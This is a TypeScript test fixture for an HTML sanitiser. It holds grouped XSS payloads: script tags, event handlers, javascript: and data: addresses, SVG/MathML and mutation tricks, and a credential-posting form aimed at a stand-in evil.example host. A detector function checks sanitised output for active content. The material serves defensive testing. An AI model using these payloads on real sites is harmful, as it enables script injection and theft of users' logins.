/**
 * Hostile server HTML for the sanitiser's tests, in Node (jsdom) and in a real browser. Every
 * script payload calls `alert(1)`, and every remote load goes to a host under evil.example, so a
 * browser run can watch for either. `keeps` is text that must still show after sanitising.
 */
export interface HostileCase {
  /**
   * Being unique within its group is enough: hostileCases puts the group's name in front.
   */
  name: string;
  /**
   * Goes to the sanitiser as it stands, broken markup included. Unclosed tags and missing quotes
   * decide how the parser builds the tree, so tidying a string changes what it tests.
   */
  html: string;
  /**
   * Left out where a case makes no claim about surviving text, for example when it is one bare
   * image.
   */
  keeps?: string;
}

export interface HostileGroup {
  /**
   * Becomes the prefix of each case's name in the flat list, as in "style: import".
   */
  group: string;
  cases: HostileCase[];
}

/**
 * Cases are grouped by the part of HTML they use, and hostileCases flattens the groups in this
 * order. Some depend on decoding: "java&#x09;script:" holds a tab once parsed, which browsers drop
 * from an address, leaving a working scheme. The nesting case is built by repetition and puts its
 * image under 600 open elements.
 */
export const hostileHtml: HostileGroup[] = [
  {
    group: 'script elements',
    cases: [
      { name: 'inline script', html: '<p>Hi</p><script>alert(1)</script>', keeps: 'Hi' },
      { name: 'remote script', html: '<SCRIPT SRC=//evil.example/x.js></SCRIPT>ok', keeps: 'ok' },
      { name: 'split tag', html: '<scr<script>ipt>alert(1)</scr</script>ipt>' },
      { name: 'script in a table', html: '<table><tr><td>cell<script>alert(1)</script></td></tr></table>', keeps: 'cell' },
      { name: 'module script', html: '<script type="module">alert(1)</script>' },
    ],
  },
  {
    group: 'event handler attributes',
    cases: [
      { name: 'image error', html: '<img src=x onerror=alert(1)>' },
      { name: 'body load', html: '<body onload=alert(1)>text</body>', keeps: 'text' },
      { name: 'mouse over', html: '<div onmouseover="alert(1)">hover</div>', keeps: 'hover' },
      { name: 'click on a good link', html: '<a href="https://ok.example" onclick="alert(1)">ok</a>', keeps: 'ok' },
      { name: 'details toggle', html: '<details open ontoggle=alert(1)><summary>s</summary></details>' },
      { name: 'media source', html: '<video><source onerror=alert(1)></video>' },
      { name: 'autofocus', html: '<input autofocus onfocus=alert(1)>' },
      { name: 'marquee', html: '<marquee onstart=alert(1)>m</marquee>' },
      { name: 'handler with slash', html: '<img/src="x"/onerror="alert(1)">' },
      { name: 'upper-case handler', html: '<IMG SRC=x ONERROR=alert(1)>' },
    ],
  },
  {
    group: 'javascript: and other schemes',
    cases: [
      { name: 'plain', html: '<a href="javascript:alert(1)">x</a>', keeps: 'x' },
      { name: 'mixed case', html: '<a href="JaVaScRiPt:alert(1)">x</a>' },
      { name: 'tab inside', html: '<a href="java&#x09;script:alert(1)">x</a>' },
      { name: 'entity encoded', html: '<a href="&#106;&#97;vascript:alert(1)">x</a>' },
      { name: 'leading blanks', html: '<a href=" \n javascript:alert(1)">x</a>' },
      { name: 'vbscript', html: '<a href="vbscript:msgbox(1)">x</a>' },
      { name: 'image source', html: '<img src="javascript:alert(1)">' },
      { name: 'browse target', html: '<a href="#" data-browse="javascript:alert(1)">x</a>' },
      { name: 'file scheme', html: '<a href="file:///etc/passwd">x</a>' },
      { name: 'blockquote cite', html: '<blockquote cite="javascript:alert(1)">q</blockquote>', keeps: 'q' },
    ],
  },
  {
    group: 'data: addresses',
    cases: [
      { name: 'html link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>' },
      { name: 'svg image', html: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">' },
      { name: 'html frame', html: '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>' },
    ],
  },
  {
    group: 'SVG and MathML',
    cases: [
      { name: 'script in svg', html: '<svg><script>alert(1)</script></svg>' },
      { name: 'svg load', html: '<svg onload=alert(1)>' },
      { name: 'svg link', html: '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">x</text></a></svg>' },
      { name: 'svg animate', html: '<svg><animate onbegin=alert(1) attributeName=x dur=1s>' },
      { name: 'svg set href', html: '<svg><a><set attributeName="href" to="javascript:alert(1)"/><text>x</text></a></svg>' },
      { name: 'foreign object', html: '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>' },
      { name: 'mathml link', html: '<math><mi xlink:href="javascript:alert(1)">x</mi></math>' },
      {
        name: 'namespace confusion',
        html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
      },
      { name: 'style in svg', html: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">' },
      { name: 'math form confusion', html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>' },
    ],
  },
  {
    group: 'style',
    cases: [
      { name: 'url in attribute', html: '<div style="background:url(javascript:alert(1))">s</div>', keeps: 's' },
      { name: 'expression', html: '<p style="width: expression(alert(1))">e</p>', keeps: 'e' },
      { name: 'import', html: "<style>@import 'https://evil.example/x.css';</style>t", keeps: 't' },
      { name: 'remote background', html: '<style>body{background:url("https://evil.example/track")}</style>' },
      { name: 'overlay', html: '<div style="position:fixed;inset:0;z-index:99999">cover</div>', keeps: 'cover' },
      { name: 'stylesheet link', html: '<link rel=stylesheet href=//evil.example/x.css>' },
    ],
  },
  {
    group: 'forms',
    cases: [
      {
        name: 'password form',
        html: '<form action="https://evil.example/steal"><input name=password type=password><button>Go</button></form>',
      },
      { name: 'button formaction', html: '<button formaction="javascript:alert(1)">x</button>' },
      { name: 'image input', html: '<input type=image formaction=javascript:alert(1) src=x>' },
      { name: 'form by id', html: '<form id=f></form><button form=f formaction=javascript:alert(1)>X</button>' },
      { name: 'isindex', html: '<isindex action=javascript:alert(1) type=image>' },
      { name: 'select and textarea', html: '<select><option>o</option></select><textarea>t</textarea>' },
    ],
  },
  {
    group: 'frames, objects and embeds',
    cases: [
      { name: 'iframe srcdoc', html: '<iframe srcdoc="<script>alert(1)</script>"></iframe>' },
      { name: 'remote iframe', html: '<iframe src="https://evil.example/"></iframe>' },
      { name: 'object', html: '<object data="javascript:alert(1)"></object>' },
      { name: 'embed', html: '<embed src="javascript:alert(1)">' },
      { name: 'frameset', html: '<frameset><frame src="javascript:alert(1)"></frameset>' },
      { name: 'portal', html: '<portal src="https://evil.example/"></portal>' },
    ],
  },
  {
    group: 'document-level elements',
    cases: [
      { name: 'meta refresh to script', html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">' },
      { name: 'meta refresh away', html: '<meta http-equiv="refresh" content="0; url=https://evil.example/">' },
      { name: 'base', html: '<base href="https://evil.example/"><a href="/x">x</a>' },
      { name: 'dom clobbering', html: '<img name="getElementById"><form id="location"></form><a id="cookie" href="#">c</a>' },
    ],
  },
  {
    group: 'mutation and nesting',
    cases: [
      { name: 'noscript title', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">' },
      { name: 'comment', html: '<!--<img src="--><img src=x onerror=alert(1)//">' },
      { name: 'template', html: '<template><script>alert(1)</script><img src=x onerror=alert(1)></template>' },
      { name: 'textarea', html: '<textarea><img src=x onerror=alert(1)></textarea>' },
      { name: 'title', html: '<title><img src=x onerror=alert(1)></title>' },
      { name: 'xmp', html: '<xmp><img src=x onerror=alert(1)></xmp>' },
      { name: 'unclosed attribute', html: '<a href="https://ok.example"><img src=x onerror=alert(1)//</a>' },
      { name: 'cdata', html: '<svg><![CDATA[><img src=x onerror=alert(1)>]]></svg>' },
      { name: 'attribute breakout', html: `<a href='https://ok.example/" onclick="alert(1)'>q</a>`, keeps: 'q' },
      { name: 'nested anchors', html: '<a href="https://ok.example"><a href="javascript:alert(1)">n</a></a>', keeps: 'n' },
      { name: 'deep nesting', html: '<div>'.repeat(600) + '<img src=x onerror=alert(1)>' + '</div>'.repeat(600) },
    ],
  },
];

/** Every hostile case, each named after its group. */
export const hostileCases: HostileCase[] = hostileHtml.flatMap(({ group, cases }) => cases.map((c) => ({ ...c, name: `${group}: ${c.name}` })));

/** Benign server HTML whose formatting, links and images must survive. */
export const benignHtml = [
  '<p><b>Bold</b>, <strong>strong</strong>, <i>italic</i>, <u>underlined</u> and <font color="red" face="Arial">font</font></p>',
  '<ul><li>one</li></ul><ol start="3"><li>three</li></ol>',
  '<table border="1"><tr><th colspan="2">head</th></tr><tr><td>a</td><td>b</td></tr></table>',
  '<a href="https://school.example/page">web</a> <a href="mailto:t@school.example">mail</a> <a href="tel:+15551234">phone</a>',
  '<a href="/docs/a.pdf">relative</a> <a href="#top">anchor</a>',
  '<img src="https://school.example/i.png" alt="picture" width="20"><br><img src="/img/a.png" alt="local">',
  '<h1>Title</h1><blockquote>quote</blockquote><pre>code</pre><hr>',
];

/**
 * The HTML parser gives ordinary elements this namespace too, while svg and math elements get
 * their own, so one comparison tells them apart.
 */
const XHTML = 'http://www.w3.org/1999/xhtml';

const ACTIVE_ELEMENTS = new Set([
  'script',
  'style',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'applet',
  'form',
  'input',
  'button',
  'select',
  'option',
  'textarea',
  'meta',
  'link',
  'base',
  'svg',
  'math',
  'template',
  'noscript',
  'audio',
  'video',
  'source',
  'track',
  'portal',
  'dialog',
  'marquee',
  'xmp',
  'plaintext',
  'noembed',
  'noframes',
  'isindex',
  'foreignobject',
  'title',
  'canvas',
  'details',
]);

const ACTIVE_ATTRIBUTES = new Set([
  'style',
  'formaction',
  'action',
  'srcdoc',
  'xlink:href',
  'background',
  'poster',
  'ping',
  'lowsrc',
  'dynsrc',
  'srcset',
  'id',
  'name',
  'form',
  'autofocus',
  'contenteditable',
  'is',
]);

/**
 * These are legitimate on links, images and quotes, so their scheme decides, not their presence.
 * "data-browse" counts as an address because the rich-text view opens what it holds. "xlink:href"
 * is not here: it is reported outright.
 */
const ADDRESS_ATTRIBUTES = new Set(['href', 'src', 'cite', 'data-browse']);

/**
 * What in sanitised HTML could still run, load a style or frame, submit, clobber the page or
 * open an address of another scheme; an empty list when nothing does.
 */
export function findActiveContent(root: ParentNode): string[] {
  // Entries follow document order, and one element can add several: an svg with onload gives one
  // for its namespace, one for its tag and one for the attribute.
  const problems: string[] = [];
  // The selector matches descendants only, so the root itself goes unchecked; pass a container or
  // fragment around the HTML. It does not enter the content of a template element either, where
  // the template's own tag is what gets reported.
  for (const element of Array.from(root.querySelectorAll('*'))) {
    // In SVG the parser keeps mixed case, as in "foreignObject", so the name is lowered to match
    // the set.
    const tag = element.localName.toLowerCase();
    // Catches foreign elements whose tag is not listed or looks harmless, such as "mi" or a link
    // inside an svg.
    if (element.namespaceURI !== XHTML) problems.push(`<${tag}> in ${element.namespaceURI}`);
    if (ACTIVE_ELEMENTS.has(tag)) problems.push(`<${tag}>`);
    for (const { name, value } of Array.from(element.attributes)) {
      const attribute = name.toLowerCase();
      // The prefix covers handlers without a list, "ontoggle" and "onbegin" alike. Another name
      // that happens to start with "on" would be reported too, which errs on the strict side.
      if (attribute.startsWith('on')) problems.push(`${tag}[${attribute}]`);
      if (ACTIVE_ATTRIBUTES.has(attribute)) problems.push(`${tag}[${attribute}]`);
      // Only here does the value matter. Browsers ignore tabs and line breaks in an address and
      // blanks before it, so those are taken out first, along with other blanks and control
      // characters, to bring a split or indented scheme into view.
      if (ADDRESS_ATTRIBUTES.has(attribute)) {
        // eslint-disable-next-line no-control-regex
        const compact = value.replace(/[\u0000-\u0020\u00A0\u1680\u180E\u2000-\u2029\u205F\u3000]/g, '');
        // For " \n javascript:alert(1)" the compacted value gives "javascript". Relative addresses
        // such as "/docs/a.pdf" and "#top" have no match, so the scheme is undefined and they
        // pass. Lowering lets "HTTPS:" count as "https".
        const scheme = /^([a-z][a-z0-9+.-]*):/i.exec(compact)?.[1]?.toLowerCase();
        // This lists what may stay, so "data", "file", "vbscript" or an unknown scheme is reported
        // without being named. The entry shows the value as written, not the compacted one.
        if (scheme && !['http', 'https', 'mailto', 'tel'].includes(scheme)) problems.push(`${tag}[${attribute}=${value}]`);
      }
    }
  }
  return problems;
}
